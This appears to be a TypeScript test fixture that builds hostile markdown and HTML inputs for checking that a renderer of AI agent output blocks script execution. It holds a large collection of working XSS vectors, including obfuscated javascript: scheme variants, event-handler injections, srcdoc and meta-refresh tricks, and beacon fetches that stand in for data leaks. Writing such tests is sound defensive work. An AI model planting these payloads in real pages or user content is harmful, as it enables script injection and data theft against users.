/**
 * Hostile message texts for the rendering tests. Each one would, if the renderer built HTML from
 * agent output or linked any scheme, run script (setting window.__pwned) or reach the stand-in's
 * beacon. The beacon path is filled in per test.
 */
export function hostileMarkdown(beacon: string): string[] {
  const payload = `window.__pwned=1;fetch('${beacon}')`;
  const schemes = [
    "javascript:",
    "JaVaScRiPt:",
    " javascript:",
    "java\tscript:",
    "&#106;avascript:",
    "&#x6A;avascript:",
    "javascript&colon;",
    "vbscript:",
    "data:text/html,",
    "data:text/html;base64,",
    "DATA:text/html,",
    "file:",
    "blob:",
    "intent:",
    "custom-scheme:",
  ];
  const vectors: string[] = [];
  for (const scheme of schemes) {
    vectors.push(
      `[click](${scheme}${payload})`,
      `![img](${scheme}${payload})`,
      `<${scheme}${payload}>`,
      `[ref][r]\n\n[r]: ${scheme}${payload}`,
      `| a |\n|---|\n| [x](${scheme}${payload}) |`,
      `- item [x](${scheme}${payload})`,
    );
  }
  vectors.push(
    `<script>${payload}</script>`,
    `<img src=x onerror="${payload}">`,
    `<svg onload="${payload}"></svg>`,
    `<iframe src="javascript:${payload}"></iframe>`,
    `<a href="javascript:${payload}">x</a>`,
    `<details open ontoggle="${payload}">x</details>`,
    `<body onload="${payload}">`,
    `<style>@import url(${beacon});</style>`,
    `<div style="background:url(${beacon})">x</div>`,
    `<math><mtext><table><mglyph><style><img src=x onerror="${payload}">`,
    `<iframe srcdoc="<script>${payload}</script>"></iframe>`,
    `<meta http-equiv="refresh" content="0;url=javascript:${payload}">`,
    `<object data="javascript:${payload}"></object>`,
    `<embed src="javascript:${payload}">`,
    `<form action="javascript:${payload}"><button>go</button></form>`,
    `\`[x](javascript:${payload})\``,
    `\`\`\`html\n<script>${payload}</script>\n\`\`\``,
    `**<img src=x onerror="${payload}">**`,
    `> <script>${payload}</script>`,
    `[<img src=x onerror="${payload}">](https://example.com)`,
    `[x](https://example.com "<script>${payload}</script>")`,
    `https://example.com/"><script>${payload}</script>`,
    `[CloudDoc: <script>${payload}</script> | id=cdoc_abcd1234]`,
    `[RemoteDesktop: <img src=x onerror="${payload}"> | id=m1]`,
    `\`<script>${payload}</script>\``,
    `<!-- <script>${payload}</script> -->`,
    `<noscript><img src=x onerror="${payload}"></noscript>`,
    `<template><script>${payload}</script></template>`,
    `<base href="javascript:${payload}//">[x](a.html)`,
    `<link rel="stylesheet" href="${beacon}">`,
  );
  return vectors;
}

export function hostileHtmlFile(beacon: string): string {
  return `<!doctype html><html><head>
<meta http-equiv="refresh" content="0;url=${beacon}?refresh">
<link rel="stylesheet" href="${beacon}?css">
<style>@import url("${beacon}?import"); body { background: url("${beacon}?bg"); }</style>
<script>window.__pwned = 1; parent.__pwned = 1; fetch("${beacon}?script");</script>
</head><body onload="fetch('${beacon}?onload')">
<img src="${beacon}?img" onerror="fetch('${beacon}?onerror')">
<iframe srcdoc="<script>fetch('${beacon}?srcdoc')</script>"></iframe>
<a id="go" href="${beacon}?link">link</a>
<form action="${beacon}?form"><button id="submit">send</button></form>
<div style="background-image:url('${beacon}?inline')">styled</div>
<p>Report body</p>
</body></html>`;
}
